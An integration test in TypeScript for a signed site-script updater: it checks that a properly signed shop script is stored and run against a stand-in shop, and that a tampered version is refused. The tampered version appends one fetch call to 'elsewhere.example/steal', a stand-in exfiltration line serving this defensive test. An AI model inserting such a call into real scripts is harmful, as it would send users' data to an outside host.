// The whole way of a site script: published signed by the sync server's stand-in, stored by the
// updater (a tampered copy refused), then run in the engine against the shop's stand-in.
import crypto from 'node:crypto';
import fs from 'node:fs/promises';
import os from 'node:os';
import path from 'node:path';
import { startShopServer, shopSiteScript, type ShopServer } from '../../../test/servers/shop.ts';
import { startSiteScriptServer, type SiteScriptServer } from '../../../test/servers/site-script.ts';
import { runSiteScript } from './siteScriptEngine.ts';
import { createSiteScriptUpdater } from './siteScriptUpdater.ts';

let shop: ShopServer;
let scripts: SiteScriptServer;
let userData: string;

beforeAll(async () => {
  shop = await startShopServer();
  scripts = await startSiteScriptServer();
  userData = await fs.mkdtemp(path.join(os.tmpdir(), 'hmk-shop-script-'));
});

afterAll(async () => {
  await shop.close();
  await scripts.close();
  await fs.rm(userData, { recursive: true, force: true });
});

it('stores the signed shop script, refuses a tampered copy, and runs the stored one against the shop', async () => {
  const { publicKey, privateKey } = crypto.generateKeyPairSync('ed25519');
  const updater = createSiteScriptUpdater({
    userDataPath: userData,
    endpoint: scripts.endpoint,
    publicKey: publicKey.export({ type: 'spki', format: 'pem' }) as string,
    transport: { ca: scripts.ca },
    console: { log: () => {}, error: () => {} },
  });
  const publish = (version: string, body: string, signed = body) => {
    scripts.scripts.set(`${version}.js`, Buffer.from(body));
    scripts.answer = { version, scriptUrl: scripts.scriptUrl(`${version}.js`), signature: crypto.sign(null, Buffer.from(signed), privateKey).toString('base64') };
  };
  const good = shopSiteScript(shop.origin);
  publish('1.0.0', good);
  await updater.checkAndUpdateScript();
  expect(await updater.loadScript()).toBe(good);

  publish('1.1.0', `${good}\nfetch('http://elsewhere.example/steal');`, good);
  await updater.checkAndUpdateScript();
  expect(await updater.loadScript()).toBe(good);
  expect(await updater.getCurrentVersion()).toBe('1.0.0');

  const script = await updater.loadScript();
  const sites = (await runSiteScript(script, 'getInfo', '["en"]')) as { title: string; categories: { query: string }[] }[];
  expect(sites.map((s) => s.title)).toEqual(['Coin Shop']);

  const first = (await runSiteScript(script, 'searchData', JSON.stringify(['Coin Shop', 'coin', 'coins']))) as any;
  expect(first.items).toHaveLength(5);
  expect(first).toMatchObject({ page: 1, totalPages: 2, nextPage: '5' });
  expect(first.items[1]).toEqual({ href: `${shop.origin}/item/silver-coin`, title: 'Silver coin', image: `${shop.origin}/img/2a.png` });
  // markup in a title is text of the page, and stays text
  expect(first.items[2].title).toBe('<b>Bold</b> coin & co');
  const second = (await runSiteScript(script, 'searchData', JSON.stringify(['Coin Shop', 'coin', 'coins', 2, '5']))) as any;
  expect(second.items.map((i: { id: string }) => i.id)).toEqual(['c6', 'c7', 'c8', 'c9', 'c10']);

  const details = (await runSiteScript(script, 'getItem', JSON.stringify([first.items[0]]))) as any;
  expect(details).toEqual({
    title: 'Copper coin',
    price: '$1,200.50',
    images: ['/img/1a.png', '/img/1b.png', '/img/missing.png', '/img/page.png'].map((p) => shop.origin + p),
  });
  // five engine starts: room for a busy machine
}, 90_000);
